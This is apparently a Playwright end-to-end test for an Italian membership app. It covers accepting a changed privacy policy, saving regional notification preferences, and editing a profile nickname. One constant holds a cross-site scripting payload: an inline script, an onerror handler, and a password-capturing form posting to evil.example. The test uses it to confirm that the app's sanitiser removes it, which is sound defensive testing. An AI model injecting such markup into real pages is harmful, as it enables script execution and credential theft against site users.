// The new member's road, from an activated member on: changed terms at the next start, the
// notification preferences, the profile. (The registration and activation steps come before these.)

import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Page } from 'playwright-core';
import { login, screenshot, useStandIn } from './harness';

const stand = useStandIn();

/**
 * What the page threw or logged, leaving out pictures that are not drawn yet and the report of the
 * document policy on the hostile document's handler: the sanitiser meets it in its own detached
 * copy, where the policy blocks it too (the page's document never holds it, as checked below).
 */
const ownErrors = (errors: string[]) =>
  errors.filter(
    (e) =>
      !e.startsWith('Failed to load resource') && !e.startsWith('Executing inline event handler violates'),
  );

/** Waits for the app's own dialog holding the text and taps one of its buttons. */
async function answer(page: Page, text: string, button: string): Promise<string> {
  const dialog = page.locator('.dialog', { hasText: text });
  await dialog.waitFor();
  const shown = (await dialog.textContent()) ?? '';
  await dialog.getByRole('button', { name: button, exact: true }).click();
  await dialog.waitFor({ state: 'detached' });
  return shown;
}

/** Goes home through the side panel of the page on screen. */
async function home(page: Page, from: string): Promise<void> {
  await page.locator(`#${from} .menu-toggle`).click();
  await page.locator(`#sidebar_${from} .sidebar-home`).click();
  await page.locator('#home').waitFor();
}

const HOSTILE_PRIVACY =
  '<h3>Nuova informativa</h3><p>Trattiamo i tuoi dati con cura.</p>' +
  '<script>window.__hostile = 1</script><img src="x" onerror="window.__hostile = 1">' +
  '<form action="https://evil.example/"><input name="pwd"><button>Invia</button></form>' +
  '<p><a href="https://www.sorbaleto.example.org/privacy">Leggi tutto</a></p>';

test('after the activation: changed terms, the notification preferences, the nickname', async () => {
  const { page, errors, context } = await stand.open();
  await login(page, 'giulia@example.org');
  await page.locator('#avviso_login').waitFor({ state: 'hidden' });

  // a new privacy policy is published on the stand-in
  const published = await fetch(`${stand.server.url}__standin/termini/privacy`, {
    method: 'POST',
    body: new URLSearchParams({ testo: HOSTILE_PRIVACY }),
  });
  assert.equal(published.status, 200);

  // at the next start the app lists it and opens "Privacy"
  await page.reload();
  const told = await answer(page, 'Condizioni cambiate:', 'Ok');
  assert.match(told, / - Privacy/);
  assert.doesNotMatch(told, /Termini|Regolamento|Nota:/);
  await page.locator('#regolamento').waitFor();
  await page.locator('#reg_3_problem').waitFor();
  assert.equal(await page.locator('#reg_tab3').getAttribute('aria-selected'), 'true');
  assert.equal(await page.locator('#reg_1_problem').isVisible(), false);
  assert.equal(await page.locator('#reg_2_problem').isVisible(), false);
  // the operator's markup is drawn, without its script, handlers or form
  const doc = page.locator('#reg_3_cont');
  await doc.locator('h3', { hasText: 'Nuova informativa' }).waitFor();
  assert.equal(await doc.locator('script, form, input, [onerror]').count(), 0);
  assert.equal(await page.evaluate(() => (window as { __hostile?: number }).__hostile), undefined);
  await screenshot(page, 'new-member-terms');

  // the member accepts and the box goes
  await page.locator('#reg_3_approve').click();
  await answer(page, 'Confermi di aver letto le nuove disposizioni', 'Confermo');
  await page.locator('#reg_3_problem').waitFor({ state: 'hidden' });
  const accepted = (await stand.server.log()).filter((r) => r.action === 'approve_terms');
  assert.deepEqual(
    accepted.map((r) => r.fields.attivita),
    ['privacy'],
  );

  // "Alcune provincie" with two provinces in one region, "No" elsewhere; the home reminder goes
  await home(page, 'regolamento');
  await page.locator('#avviso_impostazioni').waitFor();
  await page.locator('#home_imposta_notifiche').click();
  await page.locator('#notifiche').waitFor();
  await page.locator('#notifiche .loader').waitFor({ state: 'hidden' });
  await page.locator('#deseleziona_prov').click();
  await page.locator('#notifiche label[for="notif_lombardia_2"]').click();
  const lombardia = page.locator('#notifiche [data-sub="provincie"][data-regione="lombardia"]');
  await lombardia.waitFor();
  await lombardia.getByLabel('Milano', { exact: true }).check();
  await lombardia.getByLabel('Bergamo', { exact: true }).check();
  await screenshot(page, 'new-member-preferences');
  await page.locator('#salva_prov').click();
  await page.locator('.toast', { hasText: 'Aggiornamento riuscito' }).waitFor();
  const saved = (await stand.server.log()).filter((r) => r.action === 'aggiorna_notifiche').at(-1)?.fields;
  assert.ok(saved?.json_dati.includes(' {"regione":"lombardia", "provincie": [ "Bergamo", "Milano" ]}'));
  assert.ok(saved?.json_dati.includes(' {"regione":"lazio", "provincie":"No" }'));
  assert.equal(JSON.parse(saved?.json_dati ?? '').Regioni.length, 20);
  await page.locator('#notifiche .foot_home').click();
  await page.locator('#home').waitFor();
  assert.equal(await page.locator('#avviso_impostazioni').isVisible(), false);

  // the preferences come back at the next showing
  await page.locator('#home .profile_img_head').click();
  await page.locator('.right_menu .sidebar_notifiche').click();
  await page.locator('#notifiche').waitFor();
  await page.locator('#notifiche .loader').waitFor({ state: 'hidden' });
  assert.equal(await lombardia.isVisible(), true);
  assert.equal(await lombardia.getByLabel('Bergamo', { exact: true }).isChecked(), true);
  assert.equal(await page.locator('#notifiche input[name="lazio"][value="No"]').isChecked(), true);

  // the member changes the nickname and sees it at the next showing
  await page.locator('#notifiche .profile_img_head').click();
  await page.locator('.right_menu .profilo_personale[data-tab="0"]').click();
  await page.locator('#profilo').waitFor();
  await page.locator('#profilo .loader').waitFor({ state: 'hidden' });
  assert.equal(await page.locator('#mail_prof').inputValue(), 'giulia@example.org');
  await page.locator('#nome_prof').fill('Giulia');
  await page.locator('#cognome_prof').fill('Bianchi');
  await page.locator('#nick_prof').fill('Giulietta');
  await page.locator('#regione_res_prof').selectOption('Lombardia');
  await page.locator('#old_pwd_prof').fill('demo1234');
  await page.locator('#salva_prof').click();
  await page.locator('.toast', { hasText: 'Aggiornamento riuscito' }).waitFor();
  assert.equal(await page.locator('#old_pwd_prof').inputValue(), '');
  await page.locator('#profilo .foot_home').click();
  await page.locator('#home .profile_img_head').click();
  await page.locator('.right_menu .profilo_personale[data-tab="0"]').click();
  await page.locator('#profilo').waitFor();
  await page.locator('#profilo .loader').waitFor({ state: 'hidden' });
  await page.waitForFunction(
    () => (document.getElementById('nick_prof') as HTMLInputElement).value === 'Giulietta',
  );
  assert.equal(await page.locator('#regione_res_prof').inputValue(), 'Lombardia');

  // a reserved nickname is refused before anything is sent
  const before = (await stand.server.log()).filter((r) => r.action === 'aggiorna_profilo').length;
  await page.locator('#nick_prof').fill('Staff');
  await page.locator('#old_pwd_prof').fill('demo1234');
  await page.locator('#salva_prof').click();
  await answer(page, 'Il nick scelto é riservato. Scegline un altro!', 'Ok');
  assert.equal((await stand.server.log()).filter((r) => r.action === 'aggiorna_profilo').length, before);
  await screenshot(page, 'new-member-profile');

  assert.deepEqual(ownErrors(errors), []);
  await context.close();
});
